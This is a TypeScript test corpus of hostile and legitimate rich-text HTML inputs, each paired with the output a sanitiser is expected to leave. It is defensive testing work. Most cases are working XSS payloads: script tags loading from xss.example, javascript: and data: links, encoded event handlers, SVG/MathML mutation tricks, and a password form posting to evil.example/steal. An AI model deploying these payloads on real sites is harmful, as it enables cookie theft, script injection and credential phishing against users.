// Hostile and legitimate rich text, run through the client's sanitiser and the service's check alike.
import { isAllowedAttribute, LINK_ATTRIBUTES, RICH_TEXT_TAGS } from '../contract/richtext';

/** the picture store both sides are told of in the corpus */
export const CORPUS_IMAGE_BASE = 'https://img.lumaro.test/store/';
const STORE = CORPUS_IMAGE_BASE;

export type CorpusGroup = 'filter evasion' | 'svg and mathml' | 'mutation' | 'links' | 'pictures' | 'overlays' | 'forms' | 'legitimate';

// `shown` is what DOMPurify leaves on happy-dom's parser, which reads a few broken fragments otherwise than browsers do
export interface CorpusCase {
  group: CorpusGroup;
  name: string;
  html: string;
  /** what the client shows */
  shown: string;
  /** what the service's sanitiser leaves, void elements written as the client writes them; default `shown` */
  stored?: string;
  /** what the sanitiser leaves in Chromium, whose parser follows the HTML standard; default `shown` */
  inBrowsers?: string;
  /** the service stores it as cleaned instead of refusing it: what the profile changes is never shown (comments, forced link attributes) */
  taken?: true;
}

const A = 'target="_blank" rel="noopener noreferrer"';

export const RICH_TEXT_CORPUS: CorpusCase[] = [
  { group: 'filter evasion', name: 'a script from another host', html: '<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>介绍', shown: '介绍' },
  { group: 'filter evasion', name: 'a script tag with a slash for a space', html: '<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>介绍', shown: '介绍' },
  { group: 'filter evasion', name: 'an extra open bracket', html: '<<SCRIPT>alert("XSS");//\\<</SCRIPT>', shown: 'alert("XSS");//\\', stored: '&lt;', inBrowsers: '&lt;' },
  { group: 'filter evasion', name: 'a script never closed', html: '<p>店</p><SCRIPT SRC=http://xss.example/xss.js?< B >', shown: '<p>店</p>' },
  { group: 'filter evasion', name: 'a title closed early', html: '</TITLE><SCRIPT>alert("XSS");</SCRIPT>', shown: '' },
  { group: 'filter evasion', name: 'a javascript picture address', html: '<IMG SRC="javascript:alert(\'XSS\');">', shown: '' },
  { group: 'filter evasion', name: 'an unquoted mixed-case javascript picture address', html: '<IMG SRC=JaVaScRiPt:alert(\'XSS\')>', shown: '' },
  { group: 'filter evasion', name: 'a back-quoted picture address', html: '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>', shown: '' },
  { group: 'filter evasion', name: 'a malformed tag hiding a script', html: '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">', shown: '"&gt;' },
  { group: 'filter evasion', name: 'an error handler on a broken picture', html: '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>', shown: '' },
  {
    group: 'filter evasion',
    name: 'a handler written in padded decimal entities',
    html: `<img src="${STORE}a.png" onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
    shown: `<img src="${STORE}a.png">`,
  },
  { group: 'filter evasion', name: 'a mouse-over handler on a link', html: '<a onmouseover="alert(document.cookie)">xxs link</a>', shown: `<a ${A}>xxs link</a>` },
  { group: 'filter evasion', name: 'an upper-case handler', html: '<P ONCLICK="steal()">店铺<B>介绍</B></P>', shown: '<p>店铺<b>介绍</b></p>' },
  { group: 'filter evasion', name: 'a handler name full of odd characters', html: '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>正文', shown: '正文' },
  { group: 'filter evasion', name: 'an image input', html: '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">', shown: '' },
  { group: 'filter evasion', name: 'a javascript table background', html: '<TABLE BACKGROUND="javascript:alert(\'XSS\')"><TR><TD BACKGROUND="javascript:alert(\'XSS\')">格</TD></TR></TABLE>', shown: '<table><tbody><tr><td>格</td></tr></tbody></table>', stored: '<table><tr><td>格</td></tr></table>' },
  { group: 'filter evasion', name: 'a low-resolution javascript picture', html: '<IMG LOWSRC="javascript:alert(\'XSS\')">', shown: '' },
  { group: 'filter evasion', name: 'a javascript background sound', html: '<BGSOUND SRC="javascript:alert(\'XSS\');">', shown: '' },
  { group: 'filter evasion', name: 'a javascript style sheet link', html: '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">', shown: '' },
  { group: 'filter evasion', name: 'a refresh to a javascript address', html: '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">', shown: '' },
  { group: 'filter evasion', name: 'a refresh to a data address', html: '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">', shown: '' },
  { group: 'filter evasion', name: 'a base address that rewrites every link', html: '<BASE HREF="javascript:alert(\'XSS\');//"><a href="https://shop.example/">店</a>', shown: `<a href="https://shop.example/" ${A}>店</a>` },
  { group: 'filter evasion', name: 'an inline frame', html: '<IFRAME SRC="javascript:alert(\'XSS\');">里面</IFRAME>外面', shown: '外面' },
  { group: 'filter evasion', name: 'a frame set', html: '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>', shown: '' },
  { group: 'filter evasion', name: 'an object with a scriptlet', html: '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html">备用</OBJECT>', shown: '' },
  { group: 'filter evasion', name: 'an embedded data picture', html: '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIj48c2NyaXB0PmFsZXJ0KDEpPC9zY3JpcHQ+PC9zdmc+" type="image/svg+xml">', shown: '' },
  { group: 'filter evasion', name: 'a conditional comment', html: '<!--[if gte IE 4]><SCRIPT>alert(\'XSS\');</SCRIPT><![endif]-->文字', shown: '文字', taken: true },
  { group: 'filter evasion', name: 'a behaviour style on an unknown tag', html: '<XSS STYLE="behavior: url(xss.htc);">文字</XSS>', shown: '文字' },
  { group: 'filter evasion', name: 'a style expression split by a comment', html: '<P STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">文字</P>', shown: '<p>文字</p>' },
  { group: 'filter evasion', name: 'a style sheet with a javascript list picture', html: '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</UL>', shown: '<ul><li>XSS</li></ul>' },

  { group: 'svg and mathml', name: 'an svg load handler', html: '<svg/onload=alert(\'XSS\')>文字', shown: '' },
  { group: 'svg and mathml', name: 'a script inside svg', html: '<svg><script>alert(1)</script></svg>后文', shown: '', stored: '后文', inBrowsers: '后文' },
  { group: 'svg and mathml', name: 'an svg link to javascript', html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>', shown: '' },
  { group: 'svg and mathml', name: 'an svg animation that sets a javascript link', html: '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>点</text></a></svg>', shown: '' },
  { group: 'svg and mathml', name: 'an svg animation begin handler', html: '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>后文', shown: '后文' },
  { group: 'svg and mathml', name: 'a foreign object carrying html', html: '<svg><foreignObject><p>hi</p><img src=x onerror=alert(1)></foreignObject></svg>', shown: '' },
  { group: 'svg and mathml', name: 'a mathml link', html: '<math href="javascript:alert(1)">CLICKME</math>', shown: '' },
  { group: 'svg and mathml', name: 'a mathml text holding a style that hides a picture', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', shown: '' },

  { group: 'mutation', name: 'nested forms around mathml', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>', shown: '' },
  { group: 'mutation', name: 'a noscript that closes inside an attribute', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', shown: '', inBrowsers: '<p></p>' },
  { group: 'mutation', name: 'a style that closes inside an attribute under svg', html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">', shown: '', inBrowsers: '<p></p>"&gt;' },
  { group: 'mutation', name: 'markup inside a link title', html: '<a href="https://shop.example/" title="&lt;/a&gt;&lt;img src=x onerror=alert(1)&gt;">店</a>', shown: `<a href="https://shop.example/" title="</a><img src=x onerror=alert(1)>" ${A}>店</a>`, stored: `<a href="https://shop.example/" title="&lt;/a&gt;&lt;img src=x onerror=alert(1)&gt;" ${A}>店</a>`, inBrowsers: `<a href="https://shop.example/" title="&lt;/a&gt;&lt;img src=x onerror=alert(1)&gt;" ${A}>店</a>`, taken: true },
  { group: 'mutation', name: 'markup inside a text area', html: '<textarea><img src=x onerror=alert(1)></textarea>后文', shown: '后文' },
  { group: 'mutation', name: 'markup inside an example block', html: '<xmp><img src=x onerror=alert(1)></xmp>后文', shown: '后文' },
  { group: 'mutation', name: 'a comment that ends at once', html: '<!--><img src=x onerror=alert(1)>-->', shown: '', stored: '--&gt;', inBrowsers: '--&gt;' },
  { group: 'mutation', name: 'a template holding a script', html: '<template><script>alert(1)</script></template>后文', shown: '后文' },
  { group: 'mutation', name: 'a link inside a link', html: '<a href="https://shop.example/"><a href="javascript:alert(1)">里</a></a>', shown: `<a href="https://shop.example/" ${A}></a><a ${A}>里</a>`, stored: `<a href="https://shop.example/" ${A}><a ${A}>里</a></a>` },

  { group: 'links', name: 'a javascript link', html: '<a href="javascript:alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link in decimal entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link in hex entities without semicolons', html: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x29">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link with a named colon', html: '<a href="javascript&colon;alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link split by a tab', html: '<a href="jav\tascript:alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link split by an encoded tab', html: '<a href="jav&#x09;ascript:alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link split by an encoded newline', html: '<a href="jav&#x0A;ascript:alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link split by an encoded carriage return', html: '<a href="jav&#x0D;ascript:alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a javascript link after spaces and a control character', html: '<a href=" &#14;  javascript:alert(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a data link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'an upper-case data link with markup', html: '<a href="DATA:text/html,<script>alert(1)</script>">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a data link in entities', html: '<a href="&#100;ata:text/html,x">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a vbscript link', html: '<a href="vbscript:msgbox(1)">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a link into the app', html: '<a href="/api/user/getuserinfo">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a protocol-relative link', html: '<a href="//evil.example/">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a link with credentials', html: '<a href="https://user:pass@shop.example/">点我</a>', shown: `<a ${A}>点我</a>` },
  { group: 'links', name: 'a link that asks to stay in the app', html: '<a href="https://shop.example/" target="_self" rel="opener">店</a>', shown: `<a href="https://shop.example/" ${A}>店</a>`, taken: true },

  { group: 'pictures', name: 'a tracking picture', html: '<p>看<img src="https://tracker.example/p.gif?u=1">图</p>', shown: '<p>看图</p>' },
  { group: 'pictures', name: 'a host that starts like the store', html: '<img src="https://img.lumaro.test.evil.example/store/x.png">', shown: '' },
  { group: 'pictures', name: 'a path that climbs out of the store', html: '<img src="https://img.lumaro.test/store/../admin/x.png">', shown: '' },
  { group: 'pictures', name: 'a protocol-relative picture', html: '<img src="//tracker.example/store/p.gif">', shown: '' },
  { group: 'pictures', name: 'a picture relative to the page', html: '<img src="x.png">', shown: '' },
  { group: 'pictures', name: 'a data picture', html: '<img src="data:image/png;base64,iVBORw0KGgo=">', shown: '' },
  { group: 'pictures', name: 'a store picture with a tracking source set', html: `<img srcset="https://tracker.example/p.gif 1x" src="${STORE}a.png">`, shown: `<img src="${STORE}a.png">` },
  { group: 'pictures', name: 'a picture element with a tracking source', html: `<picture><source srcset="https://tracker.example/p.gif"><img src="${STORE}a.png"></picture>`, shown: `<img src="${STORE}a.png">` },

  { group: 'overlays', name: 'a fixed full-screen layer', html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">领取红包</div>', shown: '<div>领取红包</div>' },
  { group: 'overlays', name: 'an absolute layer that covers its parent', html: '<span style="position: absolute; inset: 0; z-index: 2147483647">确认支付</span>', shown: '<span>确认支付</span>' },
  { group: 'overlays', name: 'a style sheet that restyles the app', html: '<style>body{display:none} .van-button{position:fixed}</style><p>介绍</p>', shown: '<p>介绍</p>' },
  { group: 'overlays', name: 'the app\'s own overlay class', html: '<div class="van-overlay">遮罩</div>', shown: '<div>遮罩</div>' },
  { group: 'overlays', name: 'an id that clobbers the app', html: '<p id="app" name="settings">文字</p>', shown: '<p>文字</p>' },
  { group: 'overlays', name: 'a style sheet link', html: '<link rel="stylesheet" href="https://evil.example/x.css"><p>介绍</p>', shown: '<p>介绍</p>' },
  { group: 'overlays', name: 'a background picture in a style', html: '<p style="background:url(https://tracker.example/p.gif)">文字</p>', shown: '<p>文字</p>' },

  { group: 'forms', name: 'a password form posting elsewhere', html: '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="请输入密码"><button type="submit">登录</button></form>', shown: '登录' },
  { group: 'forms', name: 'a button that submits elsewhere', html: '<button formaction="https://evil.example/">领取</button>', shown: '领取' },
  { group: 'forms', name: 'a choice list and a text area', html: '<select name="a"><option>一</option></select><textarea>二</textarea>三', shown: '三' },
  { group: 'forms', name: 'an old search box', html: '<isindex action="javascript:alert(1)" prompt="搜索">', shown: '' },

  { group: 'legitimate', name: 'formatted paragraphs', html: '<p>营业时间：<b>09:00</b>-<strong>22:00</strong>，<i>欢迎</i><em>到店</em><u>体验</u><s>原价</s><del>100</del><ins>80</ins>H<sub>2</sub>O m<sup>2</sup><small>注</small><mark>特惠</mark></p><hr><p>第二段<br>换行</p>', shown: '<p>营业时间：<b>09:00</b>-<strong>22:00</strong>，<i>欢迎</i><em>到店</em><u>体验</u><s>原价</s><del>100</del><ins>80</ins>H<sub>2</sub>O m<sup>2</sup><small>注</small><mark>特惠</mark></p><hr><p>第二段<br>换行</p>' },
  { group: 'legitimate', name: 'headings, quotes and code', html: '<h1>一</h1><h2>二</h2><h3>三</h3><h4>四</h4><h5>五</h5><h6>六</h6><blockquote>引用</blockquote><pre><code>代码</code></pre><div><span>块</span></div>', shown: '<h1>一</h1><h2>二</h2><h3>三</h3><h4>四</h4><h5>五</h5><h6>六</h6><blockquote>引用</blockquote><pre><code>代码</code></pre><div><span>块</span></div>' },
  { group: 'legitimate', name: 'lists', html: '<ul><li>适用门店</li></ul><ol start="2"><li>有效期</li></ol>', shown: '<ul><li>适用门店</li></ul><ol start="2"><li>有效期</li></ol>' },
  { group: 'legitimate', name: 'a table', html: '<table><caption>价目</caption><thead><tr><th colspan="2">套餐</th></tr></thead><tbody><tr><td>单人</td><td rowspan="1">58</td></tr></tbody><tfoot><tr><td>合计</td><td>58</td></tr></tfoot></table>', shown: '<table><caption>价目</caption><thead><tr><th colspan="2">套餐</th></tr></thead><tbody><tr><td>单人</td><td rowspan="1">58</td></tr></tbody><tfoot><tr><td>合计</td><td>58</td></tr></tfoot></table>' },
  { group: 'legitimate', name: 'links of every allowed kind', html: `<a href="https://shop.example/menu" title="菜单" ${A}>菜单</a><a href="http://shop.example/" ${A}>店</a><a href="tel:0519-80000000" ${A}>电话</a><a href="mailto:shop@example.com" ${A}>邮件</a>`, shown: `<a href="https://shop.example/menu" title="菜单" ${A}>菜单</a><a href="http://shop.example/" ${A}>店</a><a href="tel:0519-80000000" ${A}>电话</a><a href="mailto:shop@example.com" ${A}>邮件</a>` },
  { group: 'legitimate', name: 'store pictures, by address and by path', html: `<p><img src="${STORE}goods/1.png?x-oss-process=image/resize,h_750" alt="套餐" width="375" height="200"><img src="/store/goods/2.png"></p>`, shown: `<p><img src="${STORE}goods/1.png?x-oss-process=image/resize,h_750" alt="套餐" width="375" height="200"><img src="/store/goods/2.png"></p>` },
  { group: 'legitimate', name: 'text that looks like markup', html: '<p>1 &lt; 2 &amp;&amp; 3 &gt; 2</p>', shown: '<p>1 &lt; 2 &amp;&amp; 3 &gt; 2</p>' },
];

/** what a browser would build from `markup` that the profile does not allow: tags, attributes, addresses; needs a DOM */
export function outsideProfile(markup: string, imageBase: string): string[] {
  const holder = new DOMParser().parseFromString(`<body>${markup}</body>`, 'text/html').body;
  const found: string[] = [];
  for (const element of holder.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !(RICH_TEXT_TAGS as readonly string[]).includes(tag)) found.push(`<${tag}>`);
    for (const { name, value } of element.attributes) {
      const forced = tag === 'a' && (LINK_ATTRIBUTES as Record<string, string>)[name] === value;
      if (!forced && !isAllowedAttribute(tag, name, value, imageBase)) found.push(`${tag}[${name}="${value}"]`);
    }
    if (tag === 'a' && (element.getAttribute('target') !== LINK_ATTRIBUTES.target || element.getAttribute('rel') !== LINK_ATTRIBUTES.rel)) found.push('a without target and rel');
  }
  return found;
}
